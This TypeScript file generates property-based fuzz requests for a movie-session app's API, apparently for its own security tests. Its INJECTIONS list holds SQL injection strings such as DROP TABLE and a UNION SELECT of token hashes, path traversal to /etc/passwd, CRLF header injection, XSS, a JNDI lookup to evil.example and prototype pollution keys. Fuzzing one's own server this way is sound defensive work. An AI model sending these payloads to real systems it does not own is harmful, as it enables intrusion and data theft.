// Generated requests for every address the server answers: each part (method, path segment,
// body key, header) is either one that works in the test world or something hostile.
import fc from 'fast-check';
import {
  CreateLinkResponseSchema,
  CreateSessionResponseSchema,
  CreateUserResponseSchema,
  CUDetailsResponseSchema,
  EditUserResponseSchema,
  EndSessionResponseSchema,
  FilterInfoResponseSchema,
  JoinSessionResponseSchema,
  LiveTicketResponseSchema,
  ResolveLinkResponseSchema,
  ResultSessionResponseSchema,
  WhereToWatchResponseSchema,
  type RecordSchema,
  type Fields,
} from '@flicksy/contract';

/** What the world offers that works: the fuzzer mixes these in so requests get past the checks. */
export type Valid = {
  /**
   * `fc.constantFrom` throws when given nothing, so the ids, tokens, stale tokens and link codes
   * each need at least one entry. `cardIds` may be empty, since its uses also work without one.
   */
  readonly userIds: readonly string[];
  readonly tokens: readonly string[];
  /** Tokens that once worked: a deleted user's. */
  readonly staleTokens: readonly string[];
  /**
   * Order matters to the fuzz run: it rewrites a request to end the first session into one that
   * ends the second, so the first must be the one the other requests rely on.
   */
  readonly sessionIds: readonly string[];
  readonly cardIds: readonly string[];
  readonly linkCodes: readonly string[];
  /**
   * Must be a body the server accepts as it stands; each of its keys becomes a field that can be
   * dropped or spoiled on its own.
   */
  readonly linkBody: Readonly<Record<string, unknown>>;
};

/**
 * `endpoint` names the table row the request was made from, even when its method or path was
 * swapped for something else. `payload` is text and not an object, so that broken JSON can be
 * sent; undefined means no body.
 */
export type GeneratedRequest = {
  readonly endpoint: string;
  readonly method: string;
  readonly url: string;
  readonly headers: Record<string, string>;
  readonly payload: string | undefined;
};

/** How a 2xx of the endpoint must look. */
export type Reply =
  | { readonly kind: 'json'; readonly schema: RecordSchema<Fields> }
  | { readonly kind: 'empty' }
  | { readonly kind: 'any-json' }
  | { readonly kind: 'page'; readonly type: RegExp };

/**
 * Shared by body fields, encoded path segments, query values and two headers. The headers pass it
 * through `headerSafe` first, so line breaks and non-ASCII text reach the server only by the other
 * routes.
 */
export const INJECTIONS: readonly string[] = [
  // SQL
  "' OR '1'='1",
  "'; DROP TABLE users; --",
  '" OR ""="',
  '1; SELECT pg_sleep(10); --',
  "' UNION SELECT token_hash, name, id FROM users --",
  "%' OR 1=1 --",
  '\\',
  "''",
  // Path traversal
  '../../../../etc/passwd',
  '..\\..\\..\\windows\\win.ini',
  '....//....//etc/passwd',
  '/etc/passwd',
  '..',
  '.',
  'data/flicksy.sqlite',
  // Header and line injection
  'a\r\nSet-Cookie: admin=1',
  'x\r\n\r\n<html>injected</html>',
  '\nLocation: https://evil.example',
  // Prototype pollution
  '__proto__',
  'constructor',
  'prototype',
  '__proto__.admin',
  'constructor.prototype.admin',
  '{"__proto__":{"admin":true}}',
  // Markup, templates, format strings
  '<script>alert(1)</script>',
  '"><img src=x onerror=alert(1)>',
  'javascript:alert(1)',
  '${jndi:ldap://evil.example/a}',
  '{{7*7}}',
  '%s%s%s%n',
  // Awkward text
  '\u0000',
  'a\u0000b',
  '\uFEFF',
  '\u202Eevil',
  '\uD800',
  '\uDFFF\uD800',
  '🎬🍿'.repeat(50),
  'Z̤͔ͧ̑̓ä͖̭̈̇lͮ̒ͫǧ̗͚̚o̙̔ͮ̇͐̇',
  'NaN',
  'undefined',
  'null',
  '-1',
  '0',
  '1e309',
  '9'.repeat(400),
  ' ',
  '',
];

// Segments that mean something to a URL parser, sent as they are (not encoded).
const RAW_SEGMENTS = [
  '..',
  '.',
  '%2e%2e',
  '..%2f..%2fetc%2fpasswd',
  '%00',
  '%0d%0a',
  '%',
  '%zz',
  '%c0%af',
  '%ff',
  '*',
  ';x',
];

/**
 * Spread into single characters, because `fc.string` takes one unit per position and the length
 * then counts characters exactly. A link code of 16 random bytes takes 22 of them: 128 bits at 6
 * bits each is 21.3, rounded up.
 */
const B64URL = [...'ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789-_'];
/** Text of the shape of a token or code, `length` base64url characters. */
const base64url = (length: number): fc.Arbitrary<string> =>
  fc.string({ unit: fc.constantFrom(...B64URL), minLength: length, maxLength: length });

/**
 * Tries limits counted in characters and in bytes: `é` is one character but two bytes in UTF-8, so
 * 40,000 of them weigh 80,000 bytes.
 */
const hugeString = fc.oneof(
  fc.integer({ min: 65, max: 5_000 }).map((n) => 'x'.repeat(n)),
  fc.integer({ min: 30_000, max: 40_000 }).map((n) => 'é'.repeat(n)),
  fc.string({ unit: 'binary', minLength: 100, maxLength: 3_000 }),
);

/** Any hostile or wrong value for a field. */
export const garbage: fc.Arbitrary<unknown> = fc.oneof(
  { weight: 4, arbitrary: fc.constantFrom(...INJECTIONS) },
  { weight: 2, arbitrary: fc.string({ unit: 'binary', maxLength: 40 }) },
  { weight: 2, arbitrary: fc.string({ unit: 'grapheme', maxLength: 20 }) },
  { weight: 1, arbitrary: hugeString },
  { weight: 1, arbitrary: fc.oneof(fc.integer(), fc.double(), fc.boolean(), fc.constant(null)) },
  { weight: 1, arbitrary: fc.constantFrom(Number.MAX_SAFE_INTEGER, -0, 1.5, 2 ** 31, -1) },
  { weight: 1, arbitrary: fc.array(fc.oneof(fc.string(), fc.integer(), fc.constant(null)), { maxLength: 5 }) },
  { weight: 1, arbitrary: fc.anything({ maxDepth: 2, maxKeys: 4 }) },
  { weight: 1, arbitrary: fc.constant({ __proto__: null, admin: true }) },
);

/** Percent-encoded; lone surrogates (which encodeURIComponent refuses) become U+FFFD, as a client would send them. */
const encodeSegment = (value: string): string =>
  encodeURIComponent(
    value.replace(/[\uD800-\uDBFF](?![\uDC00-\uDFFF])|(?<![\uD800-\uDBFF])[\uDC00-\uDFFF]/g, '\uFFFD'),
  );

/** Any generated value as text (objects without a prototype cannot go through String()). */
const asText = (value: unknown): string => (typeof value === 'string' ? value : (JSON.stringify(value) ?? 'undefined'));

/**
 * With the default weight three values in four are valid; with `validWeight` 1, as for query
 * fields, it is one in two. Garbage can by chance be acceptable too, so a test must not assume
 * that it is refused.
 */
const sometimesValid = <T>(valid: fc.Arbitrary<T>, validWeight = 3): fc.Arbitrary<unknown> =>
  fc.oneof({ weight: validWeight, arbitrary: valid }, { weight: 1, arbitrary: garbage });

/** A path segment: valid, hostile and encoded, or raw URL syntax. */
const segment = (valid: fc.Arbitrary<string>): fc.Arbitrary<string> =>
  fc.oneof(
    { weight: 4, arbitrary: valid },
    { weight: 3, arbitrary: garbage.map((value) => encodeSegment(asText(value))) },
    { weight: 1, arbitrary: fc.constantFrom(...RAW_SEGMENTS) },
  );

/**
 * `valid` yields only acceptable values. The wrong ones are mixed in later, by `bodyText` for
 * bodies and by `requests` for queries.
 */
type Field = { readonly key: string; readonly valid: fc.Arbitrary<unknown> };

/**
 * One row of the table that `requests` generates from and `endpointOf` looks up, so what is sent
 * and what is expected back cannot drift apart.
 */
type Endpoint = {
  readonly name: string;
  readonly method: string;
  /**
   * Puts the segments in as they come, since `segment` has already encoded what needs it. Encoding
   * again here would turn a raw `%00` into `%2500`, and the URL parser would no longer meet it.
   */
  readonly path: (segments: readonly string[]) => string;
  /**
   * Must hold as many generators as `path` takes apart; a missing one would put the word undefined
   * into the URL.
   */
  readonly segments: readonly fc.Arbitrary<string>[];
  /** Body keys, when the endpoint takes a JSON body. */
  readonly body?: readonly Field[];
  readonly query?: readonly Field[];
  /**
   * Only tilts the odds: rows with false still carry an authorization header at times, to show
   * that a public address copes with a bad one.
   */
  readonly auth: boolean;
  readonly reply: Reply;
};

const json = (schema: RecordSchema<Fields>): Reply => ({ kind: 'json', schema });

function endpoints(valid: Valid): Endpoint[] {
  const userId = fc.constantFrom(...valid.userIds);
  const sessionId = fc.constantFrom(...valid.sessionIds);
  const name = fc.string({ minLength: 1, maxLength: 10 });
  const cardIds = fc.subarray([...valid.cardIds]);
  const cuId = fc.constantFrom(...valid.cardIds, '550', '1');
  const linkCode = fc.oneof(fc.constantFrom(...valid.linkCodes), base64url(22));
  const filter = fc.constantFrom('', '&with_genres=35', '&with_genres=35|16&with_watch_providers=8&watch_region=DE');
  const linkFields: Field[] = Object.entries(valid.linkBody).map(([key, value]) => ({
    key,
    valid: fc.constant(value),
  }));
  const file = fc.constantFrom('35.svg', '8.svg', '1.svg');
  const e = (
    endpoint: Omit<Endpoint, 'segments' | 'auth'> & Partial<Pick<Endpoint, 'segments' | 'auth'>>,
  ): Endpoint => ({
    segments: [],
    auth: true,
    ...endpoint,
  });
  return [
    e({
      name: 'create-user',
      method: 'POST',
      path: () => '/api/create-user',
      auth: false,
      body: [
        { key: 'name', valid: name },
        { key: 'token', valid: fc.option(fc.string({ maxLength: 200 })) },
      ],
      reply: json(CreateUserResponseSchema),
    }),
    e({
      name: 'edit-user',
      method: 'PATCH',
      path: () => '/api/edit-user',
      body: [
        { key: 'name', valid: name },
        { key: 'user_id', valid: userId },
      ],
      reply: json(EditUserResponseSchema),
    }),
    e({ name: 'delete-user', method: 'DELETE', path: () => '/api/user', reply: { kind: 'empty' } }),
    e({ name: 'filter-info', method: 'GET', path: () => '/api/filter-info', reply: json(FilterInfoResponseSchema) }),
    e({
      name: 'create-session',
      method: 'POST',
      path: () => '/api/create-session',
      body: [
        { key: 'user_id', valid: userId },
        { key: 'filter', valid: filter },
      ],
      reply: json(CreateSessionResponseSchema),
    }),
    e({
      name: 'join-session',
      method: 'POST',
      path: ([id]) => `/api/join-session/${id}`,
      segments: [segment(sessionId)],
      body: [{ key: 'user_id', valid: userId }],
      reply: json(JoinSessionResponseSchema),
    }),
    e({
      name: 'end-session',
      method: 'PATCH',
      path: ([id]) => `/api/end-session/${id}`,
      segments: [segment(sessionId)],
      body: [],
      reply: json(EndSessionResponseSchema),
    }),
    e({
      name: 'read-results',
      method: 'GET',
      path: ([id]) => `/api/results/${id}`,
      segments: [segment(sessionId)],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'post-results',
      method: 'POST',
      path: ([id]) => `/api/results/${id}`,
      segments: [segment(sessionId)],
      body: [
        { key: 'user_id', valid: userId },
        { key: 'cu_selected', valid: cardIds },
      ],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'progress',
      method: 'POST',
      path: ([id]) => `/api/progress/${id}`,
      segments: [segment(sessionId)],
      body: [
        { key: 'user_id', valid: userId },
        { key: 'swiped', valid: fc.integer({ min: 0, max: 20 }) },
      ],
      reply: { kind: 'empty' },
    }),
    e({
      name: 'cu',
      method: 'GET',
      path: ([id]) => `/api/cu/${id}`,
      segments: [segment(cuId)],
      reply: json(CUDetailsResponseSchema),
    }),
    e({
      name: 'create-link',
      method: 'POST',
      path: () => '/api/links',
      body: [...linkFields, { key: 'utm_source', valid: fc.string({ minLength: 1, maxLength: 20 }) }],
      reply: json(CreateLinkResponseSchema),
    }),
    e({
      name: 'resolve-link',
      method: 'GET',
      path: ([code]) => `/api/links/${code}`,
      segments: [segment(linkCode)],
      reply: json(ResolveLinkResponseSchema),
    }),
    e({
      name: 'vote',
      method: 'POST',
      path: ([id]) => `/api/votes/${id}`,
      segments: [segment(sessionId)],
      body: [
        { key: 'user_id', valid: userId },
        { key: 'card_id', valid: cuId },
      ],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'close-vote',
      method: 'POST',
      path: ([id]) => `/api/close-vote/${id}`,
      segments: [segment(sessionId)],
      body: [],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'draw',
      method: 'POST',
      path: ([id]) => `/api/draw/${id}`,
      segments: [segment(sessionId)],
      body: [],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'remove-participant',
      method: 'POST',
      path: ([id]) => `/api/remove-participant/${id}`,
      segments: [segment(sessionId)],
      body: [{ key: 'participant_id', valid: userId }],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'session-joins',
      method: 'PATCH',
      path: ([id]) => `/api/session-joins/${id}`,
      segments: [segment(sessionId)],
      body: [{ key: 'closed', valid: fc.boolean() }],
      reply: json(ResultSessionResponseSchema),
    }),
    e({
      name: 'new-round',
      method: 'POST',
      path: ([id]) => `/api/new-round/${id}`,
      segments: [segment(sessionId)],
      body: [
        { key: 'user_id', valid: userId },
        { key: 'filter', valid: fc.option(filter) },
      ],
      reply: json(CreateSessionResponseSchema),
    }),
    e({
      name: 'where-to-watch',
      method: 'GET',
      path: ([id, cu]) => `/api/where-to-watch/${id}/${cu}`,
      segments: [segment(sessionId), segment(cuId)],
      reply: json(WhereToWatchResponseSchema),
    }),
    e({
      name: 'live-ticket',
      method: 'POST',
      path: ([id]) => `/api/live-ticket/${id}`,
      segments: [segment(sessionId)],
      body: [],
      reply: json(LiveTicketResponseSchema),
    }),
    // Without an upgrade the socket address only ever answers 4xx.
    e({
      name: 'live',
      method: 'GET',
      path: () => '/api/live',
      auth: false,
      query: [{ key: 'ticket', valid: base64url(43) }],
      reply: { kind: 'any-json' },
    }),
    e({ name: 'openapi', method: 'GET', path: () => '/api/openapi.json', auth: false, reply: { kind: 'any-json' } }),
    e({ name: 'health', method: 'GET', path: () => '/healthz', auth: false, reply: { kind: 'any-json' } }),
    e({
      name: 'link-page',
      method: 'GET',
      path: ([code]) => `/l/${code}`,
      segments: [segment(linkCode)],
      auth: false,
      reply: { kind: 'page', type: /^text\/html/ },
    }),
    e({
      name: 'poster',
      method: 'GET',
      path: ([a, b]) => `/t/p/w500/${a}/${b}`,
      segments: [segment(fc.constant('embedded')), segment(file)],
      auth: false,
      reply: { kind: 'page', type: /^image\/svg\+xml/ },
    }),
    e({
      name: 'genre-tile',
      method: 'GET',
      path: ([f]) => `/media/genre/${f}`,
      segments: [segment(file)],
      auth: false,
      reply: { kind: 'page', type: /^image\/svg\+xml/ },
    }),
    e({
      name: 'provider-logo',
      method: 'GET',
      path: ([f]) => `/media/provider/${f}`,
      segments: [segment(file)],
      auth: false,
      reply: { kind: 'page', type: /^image\/svg\+xml/ },
    }),
    e({
      name: 'well-known',
      method: 'GET',
      path: ([f]) => `/.well-known/${f}`,
      segments: [segment(fc.constantFrom('assetlinks.json', 'apple-app-site-association'))],
      auth: false,
      reply: { kind: 'any-json' },
    }),
    // Pages of the web app: anything outside the reserved prefixes.
    e({
      name: 'web',
      method: 'GET',
      path: ([a, b]) => `/${a}/${b}`,
      segments: [segment(fc.constantFrom('join-session', 'favorites')), segment(sessionId)],
      auth: false,
      reply: { kind: 'page', type: /^text\/html/ },
    }),
  ];
}

/** The method and the 2xx reply of the endpoint `name`, for the checks. */
export function endpointOf(valid: Valid, name: string): { method: string; reply: Reply } | undefined {
  // Gives undefined for a name not in the table. The method returned is the row's own; the fuzz
  // run checks the reply's form only if the request really used it.
  return endpoints(valid).find((endpoint) => endpoint.name === name);
}

// Only characters a header may carry: what an HTTP client could send at all.
const headerSafe = (value: string): string => value.replace(/[^\t\x20-\x7e]/g, '');

function authorization(valid: Valid): fc.Arbitrary<string | undefined> {
  // The weights add up to 10: six requests in ten carry a working token, and one each has no
  // header, a deleted user's token, an unknown one or a malformed value. The malformed ones
  // include near misses, a working token with a letter added or its first one cut off.
  return fc.oneof(
    { weight: 6, arbitrary: fc.constantFrom(...valid.tokens).map((token) => `Bearer ${token}`) },
    { weight: 1, arbitrary: fc.constant(undefined) },
    { weight: 1, arbitrary: fc.constantFrom(...valid.staleTokens).map((token) => `Bearer ${token}`) },
    // Well-formed but never issued.
    { weight: 1, arbitrary: base64url(43).map((token) => `Bearer ${token}`) },
    {
      weight: 1,
      arbitrary: fc.oneof(
        fc.constantFrom(...INJECTIONS).map((value) => `Bearer ${headerSafe(value)}`),
        fc.constantFrom('Bearer', 'Bearer ', 'Basic YWRtaW46YWRtaW4=', 'bearer  x', 'Token abc'),
        fc.constantFrom(...valid.tokens).map((token) => `Bearer ${token}x`),
        fc.constantFrom(...valid.tokens).map((token) => `Bearer ${token.slice(1)}`),
      ),
    },
  );
}

/** A JSON object text with these entries, `__proto__` kept as an own key (JSON.stringify cannot). */
const objectText = (entries: readonly (readonly [string, unknown])[]): string =>
  `{${entries.map(([key, value]) => `${JSON.stringify(key)}:${JSON.stringify(value) ?? 'null'}`).join(',')}}`;

/**
 * Names an object may already have by inheritance, names the server uses itself, and a near miss
 * with a trailing space. Adding `user_id` to a body that has one writes the key twice, and a JSON
 * parser such as `JSON.parse` keeps the later value.
 */
const EXTRA_KEYS = ['__proto__', 'constructor', 'prototype', 'admin', 'user_id', 'id', '', 'name '];

/**
 * Text and content type are drawn as a pair, so that the usual case matches and a mismatch is a
 * choice made below.
 */
function bodyText(fields: readonly Field[]): fc.Arbitrary<{ text: string | undefined; type: string | undefined }> {
  // Each field gives a list of one pair, or an empty one in 1 of 9 cases; a last list may add an
  // extra key. `flat` joins them: name present, `user_id` dropped and no extra gives `[[name]],
  // [], []`, which becomes a single pair.
  const entries = fc
    .tuple(
      ...fields.map((field) =>
        fc.oneof(
          { weight: 8, arbitrary: sometimesValid(field.valid).map((value) => [[field.key, value] as const]) },
          { weight: 1, arbitrary: fc.constant([]) },
        ),
      ),
      fc.oneof(
        { weight: 6, arbitrary: fc.constant([]) },
        {
          weight: 1,
          arbitrary: fc
            .tuple(fc.oneof(fc.constantFrom(...EXTRA_KEYS), fc.string({ maxLength: 10 })), garbage)
            .map((entry) => [entry]),
        },
      ),
    )
    .map((groups) => (groups as (readonly (readonly [string, unknown])[])[]).flat());
  // Works from the list of pairs and not from an object, which would merge repeated keys before
  // they could be sent.
  const wellFormed = entries.map((list) => ({
    text: objectText(list),
    type: 'application/json' as string | undefined,
  }));
  // Not all of this is broken JSON. `null`, `[]` and `42` parse but are no objects, and the two
  // deep texts are balanced: the second opens 1 + 2000 braces and closes 2001. They test the
  // nesting a parser will take.
  const malformed = fc.oneof(
    fc.constantFrom('', '{', '{"a":', 'null', '[]', '"text"', '42', 'true', '{"a":1}{"b":2}', '\u0000'),
    fc.constant(`${'['.repeat(5000)}${']'.repeat(5000)}`),
    fc.constant(`{"a":${'{"a":'.repeat(2000)}1${'}'.repeat(2001)}`),
    fc.string({ unit: 'binary', maxLength: 50 }),
    garbage.map((value) => JSON.stringify(value) ?? ''),
  );
  // The first two are JSON types, so a body drawn with this list is sometimes labelled correctly
  // after all.
  const contentType = fc.constantFrom(
    'application/json',
    'application/json; charset=utf-8',
    'text/plain',
    'application/x-www-form-urlencoded',
    'multipart/form-data; boundary=x',
    'application/xml',
    'application/json; charset=latin1',
  );
  // Of 16 parts, 12 are well formed and labelled as JSON, so about three in four bodies get as far
  // as the checks on their fields. The last choice sends no body, at times with a content type
  // that promises one.
  return fc.oneof(
    { weight: 12, arbitrary: wellFormed },
    { weight: 2, arbitrary: fc.record({ text: malformed, type: fc.constant('application/json') }) },
    { weight: 1, arbitrary: fc.record({ text: wellFormed.map((b) => b.text), type: contentType }) },
    {
      weight: 1,
      arbitrary: fc.record({ text: fc.constant(undefined), type: fc.option(contentType, { nil: undefined }) }),
    },
  );
}

/**
 * Holds the endpoint's own method too, so the 1 in 13 draws that come here do not all change it:
 * about 6.6% of requests (1/13 × 6/7) use another method.
 */
const METHODS = ['GET', 'POST', 'PATCH', 'PUT', 'DELETE', 'OPTIONS', 'HEAD'];

/**
 * Every endpoint is equally likely, so 1,500 runs over 23 rows give each about 65 requests. Within
 * a row the parts are drawn independently and put together only in the last `map`, which lets
 * fast-check simplify each part separately when a run fails.
 */
export function requests(valid: Valid): fc.Arbitrary<GeneratedRequest> {
  return fc.oneof(
    ...endpoints(valid).map((endpoint) =>
      fc
        .record({
          segments: fc.tuple(...endpoint.segments),
          body: endpoint.body ? bodyText(endpoint.body) : fc.constant({ text: undefined, type: undefined }),
          query: endpoint.query
            ? fc.tuple(...endpoint.query.map((field) => sometimesValid(field.valid, 1)))
            : fc.constant([] as unknown[]),
          junkQuery: fc.option(fc.tuple(fc.constantFrom(...EXTRA_KEYS, 'ticket', 'x'), garbage), { freq: 5 }),
          auth: endpoint.auth ? authorization(valid) : fc.option(authorization(valid), { freq: 3 }),
          method: fc.oneof(
            { weight: 12, arbitrary: fc.constant(endpoint.method) },
            { weight: 1, arbitrary: fc.constantFrom(...METHODS) },
          ),
          forwardedFor: fc.option(fc.constantFrom(...INJECTIONS).map(headerSafe), { freq: 8 }),
        })
        .map(({ segments, body, query, junkQuery, auth, method, forwardedFor }) => {
          // Does the encoding for the query, so a hostile value stays inside its parameter; raw
          // URL syntax gets in through path segments alone.
          const params = new URLSearchParams();
          // `query` was drawn from the same list in the same order, so index `i` means the same
          // field in both. Garbage can be undefined, and the parameter is then left out.
          endpoint.query?.forEach((field, i) => {
            if (query[i] !== undefined) params.append(field.key, asText(query[i]));
          });
          // Appended and not set, so a junk `ticket` on the socket address arrives as a second
          // value beside the first.
          if (junkQuery) params.append(junkQuery[0], asText(junkQuery[1]));
          const search = params.size > 0 ? `?${params.toString()}` : '';
          const headers: Record<string, string> = {};
          // Both kinds of nothing occur: `authorization` gives undefined for no header, and
          // `fc.option` around it gives null.
          if (auth !== undefined && auth !== null) headers.authorization = auth;
          if (body.type !== undefined) headers['content-type'] = body.type;
          // Compared with null and not tested for truth, because `headerSafe` can strip a value
          // down to nothing, as with a lone NUL, and the empty header is still to be sent.
          if (forwardedFor !== null) headers['x-forwarded-for'] = forwardedFor;
          return {
            endpoint: endpoint.name,
            method,
            url: endpoint.path(segments) + search,
            headers,
            payload: body.text,
          };
        }),
    ),
  );
}
